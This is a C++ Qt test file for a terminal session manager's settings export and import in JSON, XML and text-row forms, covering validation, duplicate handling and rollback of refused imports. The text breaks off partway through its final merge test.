/*
 * Checks how a profile leaves a Config through exportFile() and comes back through importFile(),
 * as JSON, XML or text rows. A typical test builds a loaded profile with store(), writes an input
 * file, imports it, and compares root, error and the lists of items the import reports. A refused
 * import must leave root exactly as it was, so many tests keep a copy from before. After a
 * successful import, programItems, networkItems, pathItems and guardItems hold readable lines on
 * what the file brought that can run programs, open connections, touch files or lower safeguards.
 * All tests share one temporary folder, kept apart by a running number.
 */
#include "app/config.h"

#include "disallowed_values.h"
#include "profile_file.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QTemporaryDir>
#include <QXmlStreamReader>
#include <QtTest>

namespace {

// The folder is a QJsonValue and not a string so that a caller can pass Undefined, which leaves
// the key out. The default is an empty text, the top folder. The host follows from the name:
// "Alpha" gets alpha.example, which is how the hosts in the expected lines below come about.
QJsonObject session(const QString &name, const QJsonValue &folder = QString())
{
    QJsonObject record{{"id", newId()}, {"name", name}, {"host", name.toLower() + ".example"}};
    if (!folder.isUndefined())
        record.insert("folder", folder);
    return record;
}

// The label is "L" plus the id, so command c1 shows up as "Lc1" in the reported items. The value
// ls is also what the stored command c1 sends.
QJsonObject command(const QString &id, const QString &type = "Send String", const QString &value = "ls")
{
    return QJsonObject{{"id", id}, {"label", "L" + id}, {"type", type}, {"value", value}};
}

// Keeps the order of the list, so comparing names also checks where an import placed a session.
QStringList names(const QJsonArray &sessions)
{
    QStringList list;
    for (const QJsonValue &value : sessions)
        list.append(value.toObject().value("name").toString());
    return list;
}

} // namespace

class ExportImportTest : public QObject {
    Q_OBJECT

    QTemporaryDir dir;
    // Raised before each use, so no two files or profile folders in the shared temporary folder
    // get the same name, even when a test runs once per data row.
    int fileNumber = 0;

    // Ends the program on failure, because the QtTest macros return without a value and so cannot
    // be used in a function that returns a path. Checking the count catches a short write as well
    // as a failed one.
    QString write(const QString &suffix, const QByteArray &bytes)
    {
        const QString path = dir.filePath(QString("in%1%2").arg(++fileNumber).arg(suffix));
        QFile file(path);
        if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
            qFatal("cannot write %s", qPrintable(path));
        return path;
    }

    QString writeJson(const QJsonObject &object, const QString &suffix = ".json")
    {
        return write(suffix, QJsonDocument(object).toJson());
    }

    // A loaded fresh profile with two saved sessions, one command and a note;
    // `members` replace the document's own.
    Config store(const QJsonObject &members = {})
    {
        // Each call gets a folder of its own, so two stores in one test never meet over a settings
        // file.
        Config config(dir.filePath(QString("profile%1").arg(++fileNumber)));
        const QJsonObject document{{"sessions", QJsonArray{session("Alpha", ""), session("Beta", "Work")}},
                                   {"commands", QJsonArray{command("c1")}},
                                   {"windowGeometry", "AAAA"},
                                   {"windowState", "BBBB"},
                                   {"lastWorkspace", QJsonObject{{"groups", QJsonArray()}}},
                                   {"unknownKey", QJsonArray{1, 2}}};
        if (!loadProfileDocument(config, document))
            qFatal("load failed");
        // Members go in after loading and replace a section whole, with no defaults laid under
        // them. A test that passes a "global" of two keys therefore has a profile with just those
        // two global keys, and a "defaults" of one key leaves the other defaults out.
        for (auto it = members.begin(); it != members.end(); ++it)
            config.root.insert(it.key(), it.value());
        return config;
    }

    // Gives an empty object when the file cannot be opened or parsed, which then fails the
    // comparison in the caller.
    static QJsonObject readJson(const QString &path)
    {
        QFile file(path);
        if (!file.open(QIODevice::ReadOnly))
            return {};
        return QJsonDocument::fromJson(file.readAll()).object();
    }

private Q_SLOTS:
    void exportLeavesOutMachineLocalKeys_data()
    {
        QTest::addColumn<QStringList>("sections");
        QTest::addColumn<QStringList>("expectedKeys");  // empty: every key but the three
        QTest::newRow("everything") << QStringList() << QStringList();
        // Asking for a machine-local section does not bring it back: from the three names listed,
        // only sessions is written, next to the schema.
        QTest::newRow("listed workspace still left out")
            << QStringList{"sessions", "lastWorkspace", "windowState"} << QStringList{"schema", "sessions"};
        // Unknown names are passed over without an error. The schema is added unasked, since an
        // import refuses a file without it.
        QTest::newRow("only absent keys") << QStringList{"nothing", "here"} << QStringList{"schema"};
    }

    void exportLeavesOutMachineLocalKeys()
    {
        QFETCH(QStringList, sections);
        QFETCH(QStringList, expectedKeys);
        Config config = store();
        const QString path = dir.filePath(QString("out%1.json").arg(++fileNumber));
        QVERIFY2(config.exportFile(path, sections), qPrintable(config.error));
        const QJsonObject exported = readJson(path);
        if (expectedKeys.isEmpty()) {
            // This computer's own notes stay too: its layout, recent list, stamps and sync state.
            QJsonObject expected = config.root;
            for (const char *key : {"windowState", "windowGeometry", "lastWorkspace", "recent", "stamps", "syncState"})
                expected.remove(QLatin1String(key));
            // QJsonObject hands out a copy of the nested object, so the shortened one has to be
            // inserted again below.
            QJsonObject global = expected.value("global").toObject();
            for (const char *key : {"lastScript", "lastScriptArguments", "lastUpdateCheck", "skippedVersion",
                                    "syncRefused"})
                global.remove(QLatin1String(key));
            if (expected.contains("global"))
                expected.insert("global", global);
            QCOMPARE(exported, expected);
        } else {
            // QJsonObject::keys() comes sorted, so the expected lists must be in alphabetical
            // order too.
            QCOMPARE(exported.keys(), expectedKeys);
            QCOMPARE(exported.value("schema"), QJsonValue(1));
        }
    }

    void exportFileIsForTheOwnerOnlyAndReplacedWhole()
    {
        Config config = store();
        // The file exists already and is readable by everyone: the export must not keep those
        // modes or leave remains of the old text behind.
        const QString path = write(".json", "old contents that are longer than nothing");
        QVERIFY(QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther));
        QVERIFY(config.exportFile(path, {}));
        // Qt reports the rights of the current user next to those of the owner, so a file with
        // mode 0600 has both pairs of flags.
        QCOMPARE(QFile::permissions(path), QFile::ReadOwner | QFile::WriteOwner | QFile::ReadUser | QFile::WriteUser);
        QCOMPARE(readJson(path).value("sessions").toArray().size(), 2);
    }

    void exportToAnUnwritablePlaceFails()
    {
        Config config = store();
        // Emptied first, so that the text found below can only come from this export.
        config.error.clear();
        QVERIFY(!config.exportFile(dir.filePath("no/such/folder/out.json"), {}));
        QVERIFY(!config.error.isEmpty());
    }

    void exportedJsonHasSortedKeys()
    {
        Config config = store();
        const QString path = dir.filePath("sorted.json");
        QVERIFY(config.exportFile(path, {}));
        // The raw text is read here because a parsed QJsonObject sorts its keys by itself and
        // would hide the order in the file.
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QStringList topKeys;
        for (const QByteArray &line : file.readAll().split('\n')) {
            // Top-level keys are indented by exactly four blanks and deeper ones by more. In a
            // line such as "schema": 1 the opening quote is at index 4, the name starts at 5 and
            // the closing quote is at 11, so mid(5, 6) gives schema.
            if (line.startsWith("    \"") && !line.startsWith("     "))
                topKeys.append(QString::fromUtf8(line.mid(5, line.indexOf('"', 5) - 5)));
        }
        QStringList sorted = topKeys;
        sorted.sort();
        // Without this bound, an empty or very short list would count as sorted and the test would
        // prove nothing.
        QVERIFY(topKeys.size() > 5);
        QCOMPARE(topKeys, sorted);
    }

    // The last suffix decides, in any letter case: OUT.XML is written as XML, while out.xml.json
    // is JSON.
    void xmlFormHoldsOneCategoryPerKey_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("xml");
        QTest::newRow("lower") << "out.xml" << true;
        QTest::newRow("upper") << "OUT.XML" << true;
        QTest::newRow("xml then json") << "out.xml.json" << false;
    }

    void xmlFormHoldsOneCategoryPerKey()
    {
        QFETCH(QString, name);
        QFETCH(bool, xml);
        Config config = store();
        // The number goes in front of the name, since the suffix under test has to stay at the
        // end.
        const QString path = dir.filePath(QString::number(++fileNumber) + name);
        QVERIFY(config.exportFile(path, {}));
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray bytes = file.readAll();
        QCOMPARE(bytes.startsWith("<?xml version=\"1.0\" encoding=\"UTF-8\"?>"), xml);
        if (!xml)
            return;
        QXmlStreamReader reader(bytes);
        QVERIFY(reader.readNextStartElement());
        QCOMPARE(reader.name().toString(), QString("corvaso-settings"));
        QCOMPARE(reader.attributes().value("version").toString(), QString("1"));
        QStringList categories;
        // The loop visits the children of the root element one by one. Reading an element's text
        // also consumes its end tag, so the next call finds the sibling.
        while (reader.readNextStartElement()) {
            QCOMPARE(reader.name().toString(), QString("category"));
            const QString key = reader.attributes().value("name").toString();
            // The value sits in an object with the single key "value", so plain numbers and texts,
            // such as the schema, travel as a full JSON object like any other section.
            const QJsonObject wrapped = QJsonDocument::fromJson(reader.readElementText().toUtf8()).object();
            QCOMPARE(wrapped.keys(), QStringList{"value"});
            QCOMPARE(wrapped.value("value"), config.root.value(key));
            categories.append(key);
        }
        // The loop also ends when the reader meets an error, so only this check tells a complete
        // document from a broken one.
        QVERIFY2(!reader.hasError(), qPrintable(reader.errorString()));
        QStringList sorted = categories;
        sorted.sort();
        QCOMPARE(categories, sorted);
        QVERIFY(categories.contains("schema"));
        QVERIFY(!categories.contains("lastWorkspace"));
    }

    void xmlAndJsonExportsImportIntoAFreshProfile_data()
    {
        QTest::addColumn<QString>("suffix");
        QTest::newRow("json") << ".json";
        QTest::newRow("xml") << ".xml";
    }

    void xmlAndJsonExportsImportIntoAFreshProfile()
    {
        QFETCH(QString, suffix);
        Config source = store();
        const QString path = dir.filePath(QString("round%1%2").arg(++fileNumber).arg(suffix));
        QVERIFY(source.exportFile(path, {}));

        // The target is a second profile with its own folder and no sessions, so the import
        // without replacing meets no duplicates.
        Config target(dir.filePath(QString("profile%1").arg(++fileNumber)));
        QVERIFY(target.load());
        QVERIFY2(target.importFile(path, false), qPrintable(target.error));
        // The ids are part of the comparison: in a profile where they are still free, sessions
        // keep the ids they had.
        QCOMPARE(target.root.value("sessions"), source.root.value("sessions"));
        QCOMPARE(target.root.value("commands"), source.root.value("commands"));
        QCOMPARE(target.root.value("global"), source.root.value("global"));
        // A fresh profile types nothing yet: the command's text is new there and waits for
        // trust, as a button types it and as a double-click in the Commands tree sends it.
        QCOMPARE(target.programItems, (QStringList{"Command \"Lc1\": send string — ls",
                                                   "Command \"Lc1\": send string double-clicked in the Commands "
                                                   "tree — ls\\r"}));
    }

    // For .json and .xml names the content decides between the two forms. The names .txt and .csv,
    // in any case, are read as rows whatever they contain.
    void formIsChosenBySuffixThenContent_data()
    {
        QTest::addColumn<QString>("suffix");
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("error");  // empty: imported
        // Blanks and a line break come before the first character that counts, in both texts, so
        // the choice of form must skip them.
        const QByteArray xml = "  \n<corvaso-settings><category name=\"schema\">{\"value\":1}</category>"
                               "<category name=\"folders\">{\"value\":[\"From XML\"]}</category></corvaso-settings>";
        const QByteArray json = "\n {\"schema\": 1, \"folders\": [\"From XML\"]}";
        QTest::newRow("json name, xml content") << ".json" << xml << "";
        QTest::newRow("xml name, json content") << ".xml" << json << "";
        const QString rowsShape =
            "Text rows require name,host[,protocol,port,username,folder]. Use tabs for fields containing commas.";
        QTest::newRow("txt name, xml content") << ".txt" << xml << "Line 2: " + rowsShape;
        QTest::newRow("CSV name, json content") << ".CSV" << QByteArray("{\"schema\":1}") << "Line 1: " + rowsShape;
        QTest::newRow("xml without schema") << ".xml"
            << QByteArray("<x><category name=\"folders\">{\"value\":[]}</category></x>") << "Unsupported import schema.";
        // The schema category is valid here, so the refusal can only come from the broken one
        // after it.
        QTest::newRow("category not JSON") << ".xml"
            << QByteArray("<x><category name=\"schema\">{\"value\":1}</category><category name=\"a\">{oops</category></x>")
            << "Invalid category JSON in XML.";
        QTest::newRow("json array") << ".json" << QByteArray("[1]") << "Invalid JSON configuration.";
        QTest::newRow("empty file") << ".json" << QByteArray("") << "Invalid JSON configuration.";
        QTest::newRow("schema as text") << ".json" << QByteArray("{\"schema\":\"1\"}") << "Unsupported import schema.";
        QTest::newRow("schema two") << ".json" << QByteArray("{\"schema\":2}") << "Unsupported import schema.";
    }

    void formIsChosenBySuffixThenContent()
    {
        QFETCH(QString, suffix);
        QFETCH(QByteArray, bytes);
        QFETCH(QString, error);
        Config config = store();
        const QJsonObject before = config.root;
        // A marker text shows that a successful import leaves error alone, so callers must go by
        // the return value and not by an empty error.
        config.error = "untouched";
        const bool ok = config.importFile(write(suffix, bytes), false);
        QCOMPARE(config.error, error.isEmpty() ? QString("untouched") : error);
        QCOMPARE(ok, error.isEmpty());
        if (ok)
            QCOMPARE(config.root.value("folders").toArray(), QJsonArray{"From XML"});
        else
            QCOMPARE(config.root, before);
    }

    void malformedXmlGivesTheReadersText()
    {
        Config config = store();
        const QJsonObject before = config.root;
        // The root element is never closed. The wording comes from the XML reader and may differ
        // between Qt versions, so only its presence is checked.
        QVERIFY(!config.importFile(write(".xml", "<a><category name=\"schema\">{\"value\":1}</category>"), false));
        QVERIFY(!config.error.isEmpty());
        QCOMPARE(config.root, before);
    }

    void xmlCategoryAddsAFolderOnlyOnce()
    {
        Config config = store();
        // The category is found although it sits one level deeper, inside another element. The
        // number 5 among the folders is dropped, because a folder has to be text.
        const QString path = write(".xml", "<corvaso-settings><category name=\"schema\">{\"value\":1}</category>"
                                           "<deep><category name=\"folders\">{\"value\":[\"BBS/Retro\",5]}</category>"
                                           "</deep></corvaso-settings>");
        // Repeating the import must not pile up entries: after three rounds the folder is still
        // listed once.
        for (int i = 0; i < 3; ++i)
            QVERIFY2(config.importFile(path, false), qPrintable(config.error));
        QCOMPARE(config.root.value("folders").toArray(), QJsonArray{"BBS/Retro"});
    }

    // Each row of data is a whole file. Fields are trimmed, blank lines and lines starting with #
    // are skipped, and errors name the line as counted in the file, skipped ones included. One bad
    // line refuses the whole file.
    void rowsBecomeSessions_data()
    {
        QTest::addColumn<QByteArray>("rows");
        QTest::addColumn<QString>("error");
        // name|host|protocol|port|username|folder of the new sessions; what a row leaves
        // out (protocol, port) comes from the default session when it connects
        QTest::addColumn<QStringList>("expected");
        // The second line gives only name and host, so its protocol stays empty. The -1 is the
        // test's own sign for a session without a port.
        QTest::newRow("full rows, CRLF, comments")
            << QByteArray("# a comment\r\n\r\nRetro, bbs.example ,Telnet, 2323 ,ann,BBS/Retro\r\n"
                          "Two,two.example\r\n")
            << "" << QStringList{"Retro|bbs.example|Telnet|2323|ann|BBS/Retro", "Two|two.example||-1||"};
        // Once a row names a protocol, a port left out is filled with that protocol's own. It is
        // written into the session, since the port of the defaults may belong to another protocol.
        QTest::newRow("telnet without a port gets 23") << QByteArray("T,t.example,Telnet\n") << ""
                                                       << QStringList{"T|t.example|Telnet|23||"};
        // A local shell is the exception to two rules: its host may be empty, and it gets no port.
        QTest::newRow("each protocol its own port")
            << QByteArray("R,r.example,RLogin\nD,d.example,RDP\nF,f.example,SFTP\nL,,Local Shell\n") << ""
            << QStringList{"R|r.example|RLogin|513||", "D|d.example|RDP|3389||", "F|f.example|SFTP|22||",
                           "L||Local Shell|-1||"};
        // Names match in any letter case and are stored in the program's spelling. SSH and TCP are
        // accepted as short forms of SSH2 and Raw TCP.
        QTest::newRow("protocol in any case") << QByteArray("a,a.example,telnet,2323\nb,b.example,ssh2\nc,c.example,raw tcp,7\n"
                                                          "d,d.example,SSH\ne,e.example,TCP,9\n")
                                              << "" << QStringList{"a|a.example|Telnet|2323||", "b|b.example|SSH2|22||",
                                                                   "c|c.example|Raw TCP|7||", "d|d.example|SSH2|22||",
                                                                   "e|e.example|Raw TCP|9||"};
        // A line with a tab is split at tabs only, so commas inside the name and the folder stay.
        QTest::newRow("tab keeps commas") << QByteArray("Smith, Ann\thost.example\tSSH2\t22\tann\tA,B\n") << ""
                                          << QStringList{"Smith, Ann|host.example|SSH2|22|ann|A,B"};
        QTest::newRow("extra fields ignored") << QByteArray("X,x.example,SSH2,22,u,F,more,still more\n") << ""
                                              << QStringList{"X|x.example|SSH2|22|u|F"};
        // Two words are a valid name and host, so a header of this length cannot be told from a
        // session and is imported as one.
        QTest::newRow("header of two columns is a session") << QByteArray("name,host\n") << ""
                                                            << QStringList{"name|host||-1||"};
        // The port is checked before the protocol: "protocol" in the third field is just as wrong,
        // but the message is about the fourth.
        QTest::newRow("header of four columns names its line and field")
            << QByteArray("name,host,protocol,port\n")
            << "Line 1: Invalid imported port. \"port\" is not a whole number from 1 to 65535." << QStringList();
        QTest::newRow("header of three columns") << QByteArray("# hosts\n\nname,host,protocol\n")
            << "Line 3: Unknown protocol \"protocol\". Use one of: SSH2, Telnet, RLogin, Local Shell, Serial, "
               "Raw TCP, SFTP, RDP." << QStringList();
        QTest::newRow("commented header") << QByteArray("#name,host,protocol,port\nA,a.example\n") << ""
                                          << QStringList{"A|a.example||-1||"};
        // Splitting at the comma would cut the quoted name in two, so the line is refused with
        // advice to use tabs. Quotes around a field without a comma are simply part of the text,
        // as the row after the next shows.
        QTest::newRow("quoted comma") << QByteArray("A,a.example\n\"Lab, rack 2\",10.0.0.1,Telnet\n")
            << "Line 2: Quoted fields are not read. Use tabs for fields containing commas." << QStringList();
        QTest::newRow("quotes without a comma stay as written") << QByteArray("\"Main\",m.example\n") << ""
                                                                << QStringList{"\"Main\"|m.example||-1||"};
        // An empty port field is not the same as a missing one. A,a.example,SSH2 would get the
        // default port, while the trailing comma promises a port and gives none.
        QTest::newRow("empty port") << QByteArray("A,a.example,SSH2,\n")
            << "Line 1: Invalid imported port. \"\" is not a whole number from 1 to 65535." << QStringList();
        QTest::newRow("port zero") << QByteArray("A,a.example,SSH2,0\n")
            << "Line 1: Invalid imported port. \"0\" is not a whole number from 1 to 65535." << QStringList();
        // The range ends at 65535, which the next row accepts. The carriage return at the end of
        // the line must not become part of the port.
        QTest::newRow("port too big") << QByteArray("A,a.example\r\nB,b.example,SSH2,65536\r\n")
            << "Line 2: Invalid imported port. \"65536\" is not a whole number from 1 to 65535." << QStringList();
        QTest::newRow("port highest") << QByteArray("A,a.example,SSH2,65535\n") << ""
                                      << QStringList{"A|a.example|SSH2|65535||"};
        QTest::newRow("unknown protocol") << QByteArray("A,a.example,Telnot,23\n")
            << "Line 1: Unknown protocol \"Telnot\". Use one of: SSH2, Telnet, RLogin, Local Shell, Serial, "
               "Raw TCP, SFTP, RDP." << QStringList();
        // Here too an empty field differs from a missing one: a row may stop before the protocol,
        // but may not leave it blank.
        QTest::newRow("empty protocol") << QByteArray("A,a.example,,23\n")
            << "Line 1: Unknown protocol \"\". Use one of: SSH2, Telnet, RLogin, Local Shell, Serial, "
               "Raw TCP, SFTP, RDP." << QStringList();
        // Every other network protocol in these rows has a usual port to fall back on; Raw TCP has
        // none, so the row must give it.
        QTest::newRow("raw tcp needs a port") << QByteArray("A,a.example,Raw TCP\n")
            << "Line 1: Raw TCP has no port of its own: give the port in the fourth field." << QStringList();
        // Refused although the row is well formed, because a serial session needs a device and no
        // column can hold it.
        QTest::newRow("serial has no device column") << QByteArray("A,/dev/ttyS0,Serial\n")
            << "Line 1: Serial sessions cannot be imported from rows: the serial device is not one of the columns."
            << QStringList();
        // The first line is good and is still not imported, since the test compares the whole
        // document after a refusal.
        QTest::newRow("empty host") << QByteArray("A,a.example\nB, ,Telnet\n") << "Line 2: The host is empty."
                                    << QStringList();
        QTest::newRow("one field")
            << QByteArray("A,a.example\nlonely\n")
            << "Line 2: Text rows require name,host[,protocol,port,username,folder]. Use tabs for fields containing "
               "commas."
            << QStringList();
        // A file without any rows is a successful import of nothing, not an error.
        QTest::newRow("only comments") << QByteArray("# nothing\n\n   \n#x,y\n") << "" << QStringList();
        // The same text as for a session stored by hand, with the line number put in front.
        QTest::newRow("blank name") << QByteArray(" ,host.example\n") << "Line 1: A session needs a name."
                                    << QStringList();
    }

    void rowsBecomeSessions()
    {
        QFETCH(QByteArray, rows);
        QFETCH(QString, error);
        QFETCH(QStringList, expected);
        // Both suffixes must give the same result, and one of them is in capitals to check that
        // letter case does not matter.
        for (const QString suffix : {".csv", ".TXT"}) {
            Config config = store();
            const QJsonObject before = config.root;
            const bool ok = config.importFile(write(suffix, rows), false);
            QCOMPARE(config.error, error);
            QCOMPARE(ok, error.isEmpty());
            if (!ok) {
                QCOMPARE(config.root, before);
                continue;
            }
            const QJsonArray sessions = config.root.value("sessions").toArray();
            // Imported sessions are appended, so the two of the profile stay at index 0 and 1 and
            // the new ones start at 2.
            QCOMPARE(sessions.size(), 2 + expected.size());
            // The keys a row can set, plus the id. Any other key in an imported session would mean
            // that a default was copied into it.
            static const QStringList rowKeys{"id", "name", "host", "protocol", "port", "username", "folder"};
            for (qsizetype i = 0; i < expected.size(); ++i) {
                const QJsonObject s = sessions.at(2 + i).toObject();
                const QString actual = QStringList{s.value("name").toString(), s.value("host").toString(),
                                                   s.value("protocol").toString(),
                                                   QString::number(s.value("port").toInt(-1)),
                                                   s.value("username").toString(), s.value("folder").toString()}
                                           .join('|');
                QCOMPARE(actual, expected.at(i));
                // The port must be stored as a JSON number. As text it would still look right in
                // the joined line above only by way of the -1, so the type is checked on its own.
                QVERIFY(!s.contains("port") || s.value("port").isDouble());
                // The length of a UUID without braces: each row gets an id, because the file has
                // no column for one.
                QCOMPARE(s.value("id").toString().size(), 36);
                // Only what the row says: no default is written out to outlive a change of the defaults.
                for (const QString &key : s.keys())
                    QVERIFY2(rowKeys.contains(key), qPrintable(key));
            }
            QVERIFY(config.programItems.isEmpty());
        }
    }

    // An export of the same profile clashes with its own sessions by name and folder. Without
    // replacing, the first clash ends the import and nothing changes.
    void reimportingAnExportNeedsReplace()
    {
        Config config = store();
        const QString path = dir.filePath("again.json");
        QVERIFY(config.exportFile(path, {}));
        const QJsonObject before = config.root;
        QVERIFY(!config.importFile(path, false));
        QCOMPARE(config.error, QString("Duplicate session: Alpha"));
        QCOMPARE(config.root, before);

        config.error = "untouched";
        QVERIFY(config.importFile(path, true));
        QCOMPARE(config.error, QString("untouched"));
        // Equal lists show that the sessions were replaced where they stood, with their ids, and
        // not appended a second time.
        QCOMPARE(config.root.value("sessions"), before.value("sessions"));
    }

    // Two sessions in one file may clash with each other just as with stored ones. Their ids
    // differ, so name and folder decide.
    void sameNameTwiceInOneFile()
    {
        QJsonObject first = session("Twin", "F");
        first.insert("host", "first");
        QJsonObject second = session("Twin", "F");
        second.insert("host", "second");
        const QString path = writeJson(QJsonObject{{"schema", 1}, {"sessions", QJsonArray{first, second}}});

        Config refused = store();
        QVERIFY(!refused.importFile(path, false));
        QCOMPARE(refused.error, QString("Duplicate session: Twin"));
        QCOMPARE(names(refused.root.value("sessions").toArray()), QStringList({"Alpha", "Beta"}));

        Config replaced = store();
        QVERIFY(replaced.importFile(path, true));
        const QJsonArray sessions = replaced.root.value("sessions").toArray();
        QCOMPARE(sessions.size(), 3);
        QCOMPARE(sessions.last().toObject().value("host").toString(), QString("second"));
        // Replacing keeps the place and id of the session already there and takes the content of
        // the new one: host "second" under the id of the first.
        QCOMPARE(sessions.last().toObject().value("id"), first.value("id"));
    }

    void aForeignIdGetsAFreshOne()
    {
        Config config = store();
        const QJsonObject alpha = config.root.value("sessions").toArray().first().toObject();
        QJsonObject intruder = session("Gamma", "");
        // The id is that of the stored Alpha, but the name is another, so this is a new session
        // and not a change of Alpha. It has to get a fresh id, or looking up the old one would be
        // ambiguous.
        intruder.insert("id", alpha.value("id"));
        QVERIFY(config.importFile(writeJson(QJsonObject{{"schema", 1}, {"sessions", QJsonArray{intruder}}}), false));
        const QJsonArray sessions = config.root.value("sessions").toArray();
        QCOMPARE(sessions.first().toObject(), alpha);
        QVERIFY(sessions.last().toObject().value("id") != alpha.value("id"));
        QCOMPARE(sessions.last().toObject().value("name").toString(), QString("Gamma"));
    }

    void aMissingFolderIsNotTheTopFolder()
    {
        Config config = store();
        QVERIFY(config.importFile(
            writeJson(QJsonObject{{"schema", 1}, {"sessions", QJsonArray{session("Alpha", QJsonValue::Undefined)}}}),
            false));
        // The new Alpha has no folder key and the stored one has an empty folder. These count as
        // different places, so there is no duplicate and the session is appended.
        QCOMPARE(names(config.root.value("sessions").toArray()), QStringList({"Alpha", "Beta", "Alpha"}));
    }

    void wrongCategoriesRestoreEverything_data()
    {
        QTest::addColumn<QJsonObject>("file");
        QTest::addColumn<QString>("error");
        const QJsonArray goodSessions{session("Fresh", "")};
        // The base file has three good sections, so every row mixes valid content with one wrong
        // section. If anything were merged before the fault was found, the comparison with the
        // earlier document would show it.
        const QJsonObject base{{"schema", 1}, {"sessions", goodSessions}, {"folders", QJsonArray{"New"}},
                               {"global", QJsonObject{{"theme", "Light"}}}};
        // Works on its own copy of the base, so the rows do not affect each other. Inserting an
        // existing key replaces that section.
        auto with = [base](const char *key, const QJsonValue &value) {
            QJsonObject copy = base;
            copy.insert(QLatin1String(key), value);
            return copy;
        };
        QTest::newRow("sessions object") << with("sessions", QJsonObject()) << "Invalid sessions category.";
        QTest::newRow("snapshots text") << with("snapshots", "x") << "Invalid snapshots category.";
        QTest::newRow("global array") << with("global", QJsonArray()) << "Invalid global category.";
        QTest::newRow("credentials object") << with("credentials", QJsonObject()) << "Invalid credentials category.";
        QTest::newRow("empty session") << with("sessions", QJsonArray{QJsonObject()}) << "Invalid imported session.";
        QTest::newRow("session not an object") << with("sessions", QJsonArray{3}) << "Invalid imported session.";
        QTest::newRow("repeated command id")
            << with("commands", QJsonArray{command("x"), command("x")}) << "Commands require unique stable IDs.";
        QTest::newRow("command without id")
            << with("commands", QJsonArray{QJsonObject{{"label", "l"}, {"type", "Menu"}, {"value", ""}}})
            << "Commands require unique stable IDs.";
        // The id is fine and the value is a number, so the refusal comes from the check of the
        // command's content and not of its id.
        QTest::newRow("command refused")
            << with("commands", QJsonArray{QJsonObject{{"id", "q"}, {"label", "l"}, {"type", "Menu"}, {"value", 1}}})
            << "Each command needs a label, a supported action type and a text value.";
        const QString bars = "Button bars require unique names/IDs and valid command references.";
        QTest::newRow("bar names unknown command")
            << with("buttonBars", QJsonArray{QJsonObject{{"id", "b"}, {"name", "B"}, {"buttons", QJsonArray{"zz"}}}})
            << bars;
        // The word "none" cannot serve as the id of a bar, although the bar is well formed
        // otherwise.
        QTest::newRow("bar called none")
            << with("buttonBars", QJsonArray{QJsonObject{{"id", "none"}, {"name", "B"}, {"buttons", QJsonArray()}}})
            << bars;
        // Bar names are compared trimmed and without regard to case: " default" meets the bar
        // "Default" that loading gave the profile.
        QTest::newRow("bar name repeats in another case")
            << with("buttonBars", QJsonArray{QJsonObject{{"id", "b"}, {"name", " default"}, {"buttons", QJsonArray()}}})
            << bars;
    }

    void wrongCategoriesRestoreEverything()
    {
        QFETCH(QJsonObject, file);
        QFETCH(QString, error);
        Config config = store();
        const QJsonObject before = config.root;
        QVERIFY(!config.importFile(writeJson(file), false));
        QCOMPARE(config.error, error);
        QCOMPARE(config.root, before);
    }

    // A value no form could set refuses the whole file, naming it; nothing is merged.
    void aValueNoFormCouldSetRefusesTheImport_data() { addDisallowedValueRows(); }

    void aValueNoFormCouldSetRefusesTheImport()
    {
        // The column named holds text that must occur in the error, so the user learns which value
        // was refused.
        QFETCH(QJsonObject, file);
        QFETCH(QString, named);
        Config config = store();
        const QJsonObject before = config.root;
        QVERIFY(!config.importFile(writeJson(file), false));
        QVERIFY2(config.error.contains(named), qPrintable(config.error));
        QCOMPARE(config.root, before);
    }

    // What the program itself writes, and a terminal that no choice lists, come in.
    void theProgramsOwnValuesAndAnyTerminalNameComeIn()
    {
        Config config = store();
        // The template brings no id and no name of its own choosing for this list, so the test
        // names it and leaves the id to the import.
        QJsonObject board = bbsTemplate();
        board.insert("name", "Board");
        board.insert("terminal", "tmux-256color");
        QJsonObject defaults = defaultSession();
        defaults.insert("scrollback", 1024000);
        // The profile's own globals go through the same checks as a foreign file's, so each value
        // the program holds must be one the import accepts.
        QVERIFY2(config.importFile(writeJson(QJsonObject{{"schema", 1},
                                                         {"sessions", QJsonArray{board}},
                                                         {"defaults", defaults},
                                                         {"global", config.globals()}}),
                                   false),
                 qPrintable(config.error));
        QCOMPARE(config.root.value("defaults").toObject().value("scrollback").toInt(), 1024000);
    }

    void barsMayNameCommandsOfTheSameFile()
    {
        Config config = store();
        // The bar points to "new", which comes with this file, and to "c1", which the profile has.
        // Both are valid only if the commands are merged before the references are checked.
        const QJsonObject file{{"schema", 1},
                               {"commands", QJsonArray{command("new")}},
                               {"buttonBars", QJsonArray{QJsonObject{{"id", "b"}, {"name", "B"},
                                                                     {"buttons", QJsonArray{"new", "c1"}}}}}};
        QVERIFY2(config.importFile(writeJson(file), false), qPrintable(config.error));
        // The imported bar stands next to the default bar made when the profile was loaded.
        QCOMPARE(config.root.value("buttonBars").toArray().size(), 2);
    }

    void commandsIntoAStoreWithoutBarsMakeTheDefaultBar()
    {
        Config config(dir.filePath("unloaded"));  // never loaded: its document has no bar list
        QJsonObject marked = command("m");
        marked.insert("button", true);
        // Only the second command has the mark, so the default bar formed by the import holds just
        // "m". A profile that already has a list of bars would keep it.
        QVERIFY(config.importFile(writeJson(QJsonObject{{"schema", 1}, {"commands", QJsonArray{command("x"), marked}}}),
                                  false));
        const QJsonArray defaultBar{QJsonObject{{"id", "default"}, {"name", "Default"}, {"buttons", QJsonArray{"m"}}}};
        QCOMPARE(config.root.value("buttonBars").toArray(), defaultBar);
    }

    // Each section has its own way to merge: objects key by key, credentials by id and snapshots
    // by name, with the imported entry winning. Sections that belong to one computer are passed
    // over.
    void mergesFollowTheirKeys()
    {
        Config config = store();
        config.setCredentials(QJsonArray{QJsonObject{{"id", "k1"}, {"name", "old"}}});
        config.setSnapshots(QJsonArray{QJsonObject{{"name", "Morning"}, {"workspace", 1}}});
        const QJsonObject file{
            {"schema", 1},
            {"global", QJsonObject{{"theme", "Light"}, {"newGlobal", 1}}},
            {"defaults", QJsonObject{{"port", 2222}}},
            {"credentials", QJsonArray{QJsonObject{{"id", "k1"}, {"name", "new"}}, QJsonObject{{"name", "no id"}},
                                       QJsonObject{{"id", "k2"}, {"name", "a"}}, QJsonObject{{"id", "k2"}, {"name", "b"}}}},
